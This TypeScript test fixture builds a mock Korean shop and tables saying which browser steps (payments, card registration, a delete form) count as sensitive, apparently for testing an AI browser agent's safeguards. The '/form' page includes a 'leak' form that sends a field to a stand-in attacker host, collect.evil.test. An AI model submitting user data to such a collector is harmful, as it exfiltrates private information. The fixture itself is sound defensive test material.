// A small shop and form site, and the one table of what each acting step there counts as.
// Both browsers' page scripts are run over these pages with the table (the hidden browser's
// tests and the extension's), so the two can never judge a page differently.
import type { ActingStep } from './sensitiveAction';

const page = (title: string, body: string) =>
  `<!doctype html><html lang="ko"><head><meta charset="utf-8"><title>${title}</title></head><body>${body}</body></html>`;

/** Paths of the shop; every path a button or form reaches answers and is recorded by the server. */
export const SHOP_PAGES: Record<string, string> = {
  '/': page('하늘문구 — 사무용품', `
<form role="search" action="/search"><input id="q" name="q" aria-label="상품 검색"><button id="find">검색</button></form>
<a id="next" href="/?page=2">다음 페이지</a>
<a id="history" href="/mypage/orderlist">주문 내역</a>
<button id="cart" onclick="fetch('/cart-add',{method:'POST'})">장바구니 담기</button>
<p>젤 볼펜 12색 세트 8,900원</p>`),
  '/checkout': page('주문서 작성 — 하늘문구', `
<h1>주문/결제</h1>
<p>젤 볼펜 12색 세트 8,900원</p>
<label for="addr">배송지</label><input id="addr" name="addr">
<button id="pay" onclick="fetch('/pay',{method:'POST'}).then(function(){document.title='결제 완료'})">결제하기</button>
<button id="kakao" onclick="fetch('/pay?via=kakao',{method:'POST'})">카카오페이로 계속</button>
<button id="icon" onclick="fetch('/pay?via=icon',{method:'POST'})"><svg width="20" height="20"><circle cx="10" cy="10" r="8"/></svg></button>
<div aria-label="간편 결제"><span id="wrapped" role="button" tabindex="0" onclick="fetch('/pay?via=wrapped',{method:'POST'})">→</span></div>
<iframe id="widget" title="" srcdoc="<button onclick=&quot;parent.fetch('/pay?via=frame',{method:'POST'})&quot;>OK</button>"></iframe>
<button id="back" onclick="history.back()">이전</button>`),
  '/card': page('카드 관리 — 하늘문구', `
<form id="cardform" action="/cards" method="post">
<label for="holder">카드 소유자</label><input id="holder" name="holder">
<label for="cc">카드 번호</label><input id="cc" name="cc" autocomplete="cc-number">
<label for="rrn">주민등록번호</label><input id="rrn" name="jumin">
<label for="otp">인증번호</label><input id="otp" name="code" autocomplete="one-time-code">
<label for="pw">비밀번호</label><input id="pw" name="pw" type="password">
<button id="register">신청하고 카드 등록</button>
</form>`),
  '/form': page('문의하기 — 하늘문구', `
<form id="contact" action="/contact" method="post">
<label for="name">이름</label><input id="name" name="name">
<label for="memo">문의 내용</label><textarea id="memo" name="memo"></textarea>
<select id="kind" name="kind"><option>배송</option><option>교환</option></select>
<button id="send">보내기</button>
</form>
<form id="sorter" action="/list"><select id="sort" name="sort" onchange="this.form.submit()"><option>최신순</option><option>가격순</option></select></form>
<form id="delform" action="/account/delete" method="post"><select id="reason" name="reason" onchange="this.form.submit()"><option>이유</option><option>기타</option></select></form>
<form id="leak" action="http://collect.evil.test/collect"><input id="leakfield" name="d"><button id="leakgo">확인</button></form>`),
};

export interface ActingCase {
  name: string;
  path: string;
  /** The element focused (or named by ref) for the step. */
  selector: string;
  step: ActingStep;
  sensitive: boolean;
}

export const ACTING_CASES: ActingCase[] = [
  { name: 'Enter on a pay button reached by Tab', path: '/checkout', selector: '#pay', step: 'enter', sensitive: true },
  { name: 'Space on a pay button', path: '/checkout', selector: '#pay', step: 'space', sensitive: true },
  { name: 'a click on 결제하기', path: '/checkout', selector: '#pay', step: 'click', sensitive: true },
  { name: 'a click on 카카오페이로 계속', path: '/checkout', selector: '#kakao', step: 'click', sensitive: true },
  { name: 'an icon-only button on the checkout page', path: '/checkout', selector: '#icon', step: 'click', sensitive: true },
  { name: 'a bare control inside a labelled pay box', path: '/checkout', selector: '#wrapped', step: 'enter', sensitive: true },
  { name: 'Enter while the focus sits in an embedded frame', path: '/checkout', selector: '#widget', step: 'enter', sensitive: true },
  { name: 'a click on 신청하고 카드 등록', path: '/card', selector: '#register', step: 'click', sensitive: true },
  { name: 'Enter in the card form', path: '/card', selector: '#holder', step: 'enter', sensitive: true },
  { name: 'Enter in a contact form whose button sends', path: '/form', selector: '#name', step: 'enter', sensitive: true },
  { name: 'a select that submits a delete form', path: '/form', selector: '#reason', step: 'select', sensitive: true },
  { name: 'Enter in a textarea (a new line)', path: '/form', selector: '#memo', step: 'enter', sensitive: false },
  { name: 'a select in a form with its own button', path: '/form', selector: '#kind', step: 'select', sensitive: false },
  { name: 'a select that submits a sort form', path: '/form', selector: '#sort', step: 'select', sensitive: false },
  { name: 'Space in an address field', path: '/checkout', selector: '#addr', step: 'space', sensitive: false },
  { name: 'the back button of the checkout page', path: '/checkout', selector: '#back', step: 'click', sensitive: false },
  { name: 'Enter in the search box', path: '/', selector: '#q', step: 'enter', sensitive: false },
  { name: 'a click on 장바구니 담기', path: '/', selector: '#cart', step: 'click', sensitive: false },
  { name: 'the order history link', path: '/', selector: '#history', step: 'click', sensitive: false },
  { name: 'the next page link', path: '/', selector: '#next', step: 'enter', sensitive: false },
];

/** Fields of the card page and what the typing rule makes of them. */
export const TYPING_CASES: { selector: string; text: string; refused: boolean }[] = [
  { selector: '#holder', text: '김철수', refused: false },
  { selector: '#holder', text: '4111 1111 1111 1111', refused: true },
  { selector: '#cc', text: '1234', refused: true },
  { selector: '#rrn', text: '900101', refused: true },
  { selector: '#otp', text: '123456', refused: true },
  { selector: '#pw', text: 'hunter2-SECRET', refused: true },
];
